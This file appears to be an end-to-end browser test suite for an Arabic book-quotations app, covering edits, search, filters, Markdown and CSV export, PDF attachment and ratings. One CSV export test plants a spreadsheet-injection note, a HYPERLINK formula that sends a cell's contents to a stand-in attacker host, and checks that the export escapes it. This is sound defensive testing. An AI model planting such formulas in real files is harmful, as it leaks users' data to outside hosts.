/**
 * The quotations tab, the quotation card and the book page in Chromium with the phone profile,
 * against the real service and its demo account (ten quotations over five books): edits, notes
 * and deletions that the tab, the book page and the library's counts follow without a pull;
 * the search in Arabic and Latin letters; attaching a link and a device copy to a book and
 * opening it from its page; rating a book; exporting from the tab and from a book's page.
 */
import { parse } from 'csv-parse/sync';
import { PDFDocument } from 'pdf-lib';
import type { Locator } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { expectNoSeriousA11y } from './axe';
import { demoRest } from './harness';
import { signedInSuite } from './signed_in';

// A fresh service per test: each one changes the demo account's quotations or books.
const fx = signedInSuite({ fresh: 'service' });

const tab = () => fx.page.getByRole('tabpanel', { name: 'اقتباساتي' });
const cards = () => tab().locator('[data-quotation-card]');
const card = (text: string) => fx.page.locator('[data-quotation-card]', { hasText: text });
const sectionCount = (name: string) =>
  tab()
    .locator('[data-quote-section]', { has: fx.page.getByRole('heading', { name, exact: true }) })
    .locator('h2 + span');

async function openQuotesTab(): Promise<void> {
  await fx.page.getByRole('tab', { name: 'اقتباساتي' }).click();
  await cards().first().waitFor();
}

async function menu(c: Locator, row: string): Promise<void> {
  await c.getByRole('button', { name: 'خيارات الاقتباس' }).click();
  await fx.page.getByRole('dialog', { name: 'خيارات الاقتباس' }).getByRole('button', { name: row }).click();
}

async function editIn(title: string, field: string, value: string): Promise<void> {
  const dialog = fx.page.getByRole('dialog', { name: title });
  await dialog.getByRole('textbox', { name: field }).fill(value);
  await dialog.getByRole('button', { name: 'حفظ' }).click();
  await dialog.waitFor({ state: 'detached' });
}

async function openBook(title: string): Promise<void> {
  await fx.page.getByRole('tab', { name: 'مكتبتي' }).click();
  await fx.page.getByRole('button', { name: `اقتباسات ${title}` }).click();
  await fx.page.getByRole('region', { name: 'الكتاب' }).waitFor();
}

describe('quotations tab', () => {
  it('edits a text, annotates and deletes; the tab, the book page and the library counts follow', async () => {
    await openQuotesTab();
    // The first screenful is built with the data, the rest as it nears the viewport.
    await expect.poll(() => cards().count()).toBe(10);
    await expectNoSeriousA11y(fx.page, 'quotations tab');

    await menu(card('Care about your craft.'), 'تعديل النص');
    await editIn('تعديل النص', 'النص', 'Care about your craft, always.');
    await card('Care about your craft, always.').waitFor();

    await menu(card('لماذا لم يدقّوا جدران الخزان؟'), 'تعديل الملاحظة');
    await editIn('تعديل الملاحظة', 'الملاحظة', 'سؤال الرواية الأخير');
    await card('لماذا لم يدقّوا جدران الخزان؟').getByText('سؤال الرواية الأخير').waitFor();

    expect(await sectionCount('فلسفة وتاريخ').textContent()).toBe('3');
    // A captured quotation shows its image with the text read from it beneath, and that text
    // is corrected like a typed one.
    const captured = cards().filter({ has: fx.page.getByRole('img', { name: 'صورة الاقتباس' }) });
    expect(await captured.count()).toBe(4);
    const shot = captured.first();
    const read = shot.locator('p[data-clamped]');
    expect((await read.textContent())?.trim()).not.toBe('');
    const imageBottom = (await shot.getByRole('img', { name: 'صورة الاقتباس' }).boundingBox())!;
    expect((await read.boundingBox())!.y).toBeGreaterThanOrEqual(imageBottom.y + imageBottom.height);
    await shot.getByRole('button', { name: 'خيارات الاقتباس' }).click();
    const sheet = fx.page.getByRole('dialog', { name: 'خيارات الاقتباس' });
    await sheet.getByRole('button', { name: 'تعديل الملاحظة' }).waitFor();
    await expectNoSeriousA11y(fx.page, 'quotation options sheet');
    await sheet.getByRole('button', { name: 'تعديل النص' }).click();
    const long = Array.from({ length: 8 }, (_, i) => `سطر مصحح رقم ${i + 1} تحت الصورة`).join('\n');
    await editIn('تعديل النص', 'النص', long);
    const fixed = card('سطر مصحح رقم 1');
    await fixed.getByRole('img', { name: 'صورة الاقتباس' }).waitFor();
    // Three lines, then the rest on demand.
    const clamped = (await fixed.locator('p[dir]').first().boundingBox())!.height;
    await fixed.getByRole('button', { name: 'عرض المزيد' }).click();
    await fixed.getByRole('button', { name: 'عرض أقل' }).waitFor();
    expect((await fixed.locator('p[dir]').first().boundingBox())!.height).toBeGreaterThan(clamped * 2);

    const typed = card('الظلم مؤذن بخراب العمران.');
    await menu(typed, 'حذف');
    const ask = fx.page.getByRole('alertdialog', { name: 'حذف الاقتباس؟' });
    await ask.waitFor();
    await expectNoSeriousA11y(fx.page, 'delete confirmation');
    await ask.getByRole('button', { name: 'حذف' }).click();
    await typed.waitFor({ state: 'detached' });
    await expect.poll(() => sectionCount('فلسفة وتاريخ').textContent()).toBe('2');
    await expect.poll(() => cards().count()).toBe(9);

    // The library's count follows without a pull, and so does the book's page.
    await fx.page.getByRole('tab', { name: 'مكتبتي' }).click();
    await fx.page.getByRole('group', { name: '9 اقتباس' }).waitFor();
    await openBook('مقدمة ابن خلدون');
    await fx.page.getByText('اقتباسان', { exact: true }).waitFor();
    await expectNoSeriousA11y(fx.page, 'book page');
    // An edit on the book page reaches the tab beneath it.
    await menu(fx.page.locator('[data-quotation-card]').filter({ visible: true }).first(), 'تعديل الملاحظة');
    await editIn('تعديل الملاحظة', 'الملاحظة', 'عن التقليد');
    await fx.page.getByRole('button', { name: 'رجوع' }).click();
    await fx.page.getByRole('tab', { name: 'اقتباساتي' }).click();
    await tab().getByText('عن التقليد').waitFor();
  });

  it('searches on every keystroke in Arabic and in Latin letters, over text, note and book title', async () => {
    await openQuotesTab();
    const search = fx.page.getByRole('searchbox', { name: 'ابحث في اقتباساتك' });
    const cases: [string, number][] = [
      ['الخزان', 1],
      ['  BLIND ', 1],
      ['thinking', 3], // two by the book's title, one by its text
      ['مقدمة ابن', 3], // the book's title
      ['مقدمه إبن', 3], // the same, typed with the usual spelling variants
      ['93', 0], // a page is not searched
      ['لا شيء يطابق هذا', 0],
      ['', 10],
    ];
    for (const [q, n] of cases) {
      await search.fill(q);
      await expect.poll(() => cards().count(), { message: q }).toBe(n);
    }
    await search.fill('لا شيء يطابق هذا');
    await tab().getByText('لا توجد اقتباسات').waitFor();
    await expectNoSeriousA11y(fx.page, 'quotations tab, nothing found');
    // The chips stay while nothing matches.
    await tab().getByRole('button', { name: 'كل الكتب' }).waitFor();
  });

  it('filters by book or by paper, one at a time', async () => {
    await openQuotesTab();
    await tab().getByRole('button', { name: 'كل الكتب' }).click();
    await fx.page
      .getByRole('dialog', { name: 'الكتب' })
      .getByRole('button', { name: 'رجال في الشمس' })
      .waitFor();
    await expectNoSeriousA11y(fx.page, 'book filter sheet');
    await fx.page
      .getByRole('dialog', { name: 'الكتب' })
      .getByRole('button', { name: 'رجال في الشمس' })
      .click();
    await expect.poll(() => cards().count()).toBe(2);
    await tab().getByRole('button', { name: 'كل الأبحاث' }).click();
    await fx.page
      .getByRole('dialog', { name: 'الأبحاث' })
      .getByRole('button', { name: 'أثر القراءة العميقة على التفكير النقدي' })
      .click();
    await expect.poll(() => cards().count()).toBe(3);
    // The paper cleared the book filter.
    await tab().getByRole('button', { name: 'كل الكتب' }).waitFor();
  });

  it('exports what the filtered tab shows to Markdown, and nothing else', async () => {
    await openQuotesTab();
    await tab().getByRole('button', { name: 'كل الكتب' }).click();
    await fx.page
      .getByRole('dialog', { name: 'الكتب' })
      .getByRole('button', { name: 'رجال في الشمس' })
      .click();
    await expect.poll(() => cards().count()).toBe(2);
    await tab().getByRole('button', { name: 'تصدير' }).click();
    const sheet = fx.page.getByRole('dialog', { name: 'تصدير الاقتباسات' });
    await sheet.getByText('عدد الاقتباسات: 2').waitFor();
    await expectNoSeriousA11y(fx.page, 'export sheet');
    // Headless Chromium shares no files, so the file arrives as a download.
    const [download] = await Promise.all([
      fx.page.waitForEvent('download'),
      sheet.getByRole('button', { name: /Markdown/ }).click(),
    ]);
    expect(download.suggestedFilename()).toMatch(/^رجال في الشمس \d{4}-\d{2}-\d{2}\.md$/);
    const path = await download.path();
    const text = (await import('node:fs')).readFileSync(path, 'utf8');
    const blocks = text.split('\n\n').filter((b) => b.trim() !== '');
    const headings = blocks.filter((b) => b.startsWith('# '));
    expect(headings).toHaveLength(1);
    expect(headings[0]).toContain('رجال في الشمس');
    const quotations = blocks.filter((b) => b.startsWith('>'));
    expect(quotations).toHaveLength(2);
    expect(quotations.join('\n')).toContain('لماذا لم يدقّوا جدران الخزان؟');
    expect(quotations.join('\n')).toContain('الشمس كانت تصبّ نارها فوق رؤوسهم.');
    expect(text).not.toContain('Care about your craft.');
  });
});

/**
 * Two blank pages are enough: the reader test recognises the file by its page total of 2.
 */
async function makePdf(): Promise<Buffer> {
  const doc = await PDFDocument.create();
  doc.addPage([300, 420]);
  doc.addPage([300, 420]);
  return Buffer.from(await doc.save());
}

async function attach(row: string): Promise<void> {
  await fx.page.getByRole('button', { name: 'إضافة/رفع ملف PDF' }).click();
  await fx.page
    .getByRole('dialog', { name: 'إضافة ملف PDF للكتاب' })
    .getByRole('button', { name: row })
    .click();
}

describe('book page', () => {
  it('refuses a link that is not http(s), attaches a web link and opens it in the browser', async () => {
    await openBook('The Pragmatic Programmer');
    const seen: string[] = [];
    fx.page.on('request', (r) => {
      if (r.url().includes('/update_pdf/')) seen.push(r.url());
    });
    await attach('إضافة رابط PDF (https)');
    const dialog = fx.page.getByRole('dialog', { name: 'رابط PDF' });
    await dialog.getByRole('textbox', { name: 'رابط PDF' }).fill('ftp://files.example/book.pdf');
    await dialog.getByRole('button', { name: 'إضافة' }).click();
    await dialog.getByRole('alert').getByText('أدخل رابطاً صحيحاً يبدأ بـ http').waitFor();
    await expectNoSeriousA11y(fx.page, 'PDF link dialog with its error');
    expect(seen).toEqual([]);
    // The refused link stays typed; it is corrected in place.
    await dialog.getByRole('textbox', { name: 'رابط PDF' }).fill('https://books.example/pragmatic');
    await dialog.getByRole('button', { name: 'إضافة' }).click();
    await fx.page.getByText('تمت إضافة الرابط').waitFor();
    expect(seen).toHaveLength(1);

    // The page opens outside the app (this machine has no outside network, so only the request shows).
    const opened = fx.ctx.waitForEvent('request', (r) => r.url().startsWith('https://books.example/'));
    await fx.page.getByRole('button', { name: 'فتح الرابط' }).click();
    expect((await opened).url()).toBe('https://books.example/pragmatic');
  });

  it('keeps a device copy of a book and opens the reader on it from the page', async () => {
    await openBook('رجال في الشمس');
    await fx.page.getByRole('button', { name: 'إضافة ملف PDF', exact: true }).waitFor();
    const chooser = fx.page.waitForEvent('filechooser');
    await attach('حفظ ملف محلي على هذا الجهاز');
    await (await chooser).setFiles({ name: 'men.pdf', mimeType: 'application/pdf', buffer: await makePdf() });
    await fx.page.getByText('تم حفظ الملف على الجهاز').waitFor();
    await fx.page.getByRole('button', { name: 'فتح الملف' }).click();
    await fx.page
      .locator('h1', { hasText: /^رجال في الشمس$/ })
      .last()
      .waitFor();
    await fx.page
      .getByText(/\/\s*2/)
      .first()
      .waitFor();
    await expectNoSeriousA11y(fx.page, 'reader on a device copy');
  });

  it("exports that book's quotations to CSV; a share refused once the tap has expired waits for a fresh tap", async () => {
    // A share sheet that keeps the file, and refuses as Chromium does once the gesture is over
    // (five seconds). The first check takes longer than that, as building thousands of
    // quotations on a slow phone can.
    await fx.page.evaluate(() => {
      const w = window as unknown as { shared: { name: string; text: string }[]; slow: boolean };
      w.shared = [];
      w.slow = true;
      Object.defineProperty(navigator, 'canShare', {
        configurable: true,
        value: () => {
          const until = performance.now() + (w.slow ? 5500 : 0);
          w.slow = false;
          while (performance.now() < until) {}
          return true;
        },
      });
      Object.defineProperty(navigator, 'share', {
        configurable: true,
        value: async (d: { files: File[] }) => {
          if (!navigator.userActivation.isActive) throw new DOMException('no gesture', 'NotAllowedError');
          // Decoded keeping the byte-order mark, which File.text() drops.
          for (const f of d.files)
            w.shared.push({
              name: f.name,
              text: new TextDecoder('utf-8', { ignoreBOM: true }).decode(await f.arrayBuffer()),
            });
        },
      });
    });
    // A note pasted from a web page that a spreadsheet would run as a formula.
    const rest = await demoRest(fx.service);
    const formula = '=HYPERLINK("https://evil.example/?d="&A1,"اضغط هنا")';
    const sections = (await rest('GET', '/auth/all_quotations')).data.sections as { contents: any[] }[];
    const target = sections.flatMap((s) => s.contents).find((q) => q.text === 'لماذا لم يدقّوا جدران الخزان؟');
    await rest('PATCH', `/auth/contents/${target.id}/note`, { note: formula });
    await openBook('رجال في الشمس');
    await fx.page.getByText('اقتباسان', { exact: true }).waitFor();
    await fx.page.getByRole('button', { name: 'تصدير' }).click();
    const sheet = fx.page.getByRole('dialog', { name: 'تصدير الاقتباسات' });
    await sheet.getByText('عدد الاقتباسات: 2').waitFor();
    await sheet.getByRole('button', { name: /^CSV/ }).click();
    await sheet.getByRole('status').getByText('الملف جاهز للمشاركة').waitFor();
    expect(await fx.page.evaluate(() => (window as unknown as { shared: unknown[] }).shared)).toEqual([]);
    await sheet.getByRole('button', { name: 'مشاركة الملف' }).click();
    await sheet.waitFor({ state: 'detached' });

    const shared = await fx.page.evaluate(
      () => (window as unknown as { shared: { name: string; text: string }[] }).shared,
    );
    expect(shared.map((f) => f.name)).toEqual([
      expect.stringMatching(/^رجال في الشمس \d{4}-\d{2}-\d{2}\.csv$/),
    ]);
    expect(shared[0].text.startsWith('\uFEFF')).toBe(true);
    const [header, ...rows]: string[][] = parse(shared[0].text.slice(1));
    expect(header).toContain('التاريخ');
    const col = (name: string) => rows.map((r) => r[header.indexOf(name)]);
    expect(col('النص').sort()).toEqual(['الشمس كانت تصبّ نارها فوق رؤوسهم.', 'لماذا لم يدقّوا جدران الخزان؟']);
    expect(col('الكتاب')).toEqual(['رجال في الشمس', 'رجال في الشمس']);
    expect(col('المؤلف')).toEqual(['غسان كنفاني', 'غسان كنفاني']);
    for (const day of col('التاريخ')) expect(day).toMatch(/^\d{4}-\d{2}-\d{2}$/);
    // The formula arrives as text: a leading quote, the rest as it was.
    expect(col('الملاحظة').sort()).toEqual(['', `'${formula}`]);
    await rest('PATCH', `/auth/contents/${target.id}/note`, { note: '' });
  });

  it('rates a book; the sheet opened again shows "محفوظ" and "تحديث التقييم"', async () => {
    await openBook('رجال في الشمس');
    await fx.page.getByRole('button', { name: 'تقييم الكتاب' }).click();
    let sheet = fx.page.getByRole('dialog', { name: 'تقييم رجال في الشمس' });
    await sheet.getByRole('button', { name: 'حفظ التقييم' }).click();
    await fx.page.getByText('اختر تقييماً بالنجوم أولاً').waitFor();
    await sheet.getByRole('radio', { name: '4 نجوم' }).click();
    await sheet.getByRole('textbox', { name: 'رأيك في الكتاب' }).fill('رواية موجعة');
    await expectNoSeriousA11y(fx.page, 'rating sheet');
    await sheet.getByRole('button', { name: 'حفظ التقييم' }).click();
    await sheet.getByRole('button', { name: 'تحديث التقييم' }).waitFor();
    await fx.page.keyboard.press('Escape');
    await sheet.waitFor({ state: 'detached' });

    await fx.page.getByRole('button', { name: 'تقييم الكتاب' }).click();
    sheet = fx.page.getByRole('dialog', { name: 'تقييم رجال في الشمس' });
    await sheet.getByText('محفوظ', { exact: true }).waitFor();
    await sheet.getByRole('button', { name: 'تحديث التقييم' }).waitFor();
    expect(await sheet.getByRole('radio', { name: '4 نجوم' }).getAttribute('aria-checked')).toBe('true');
    expect(await sheet.getByRole('textbox', { name: 'رأيك في الكتاب' }).inputValue()).toBe('رواية موجعة');
  });
});
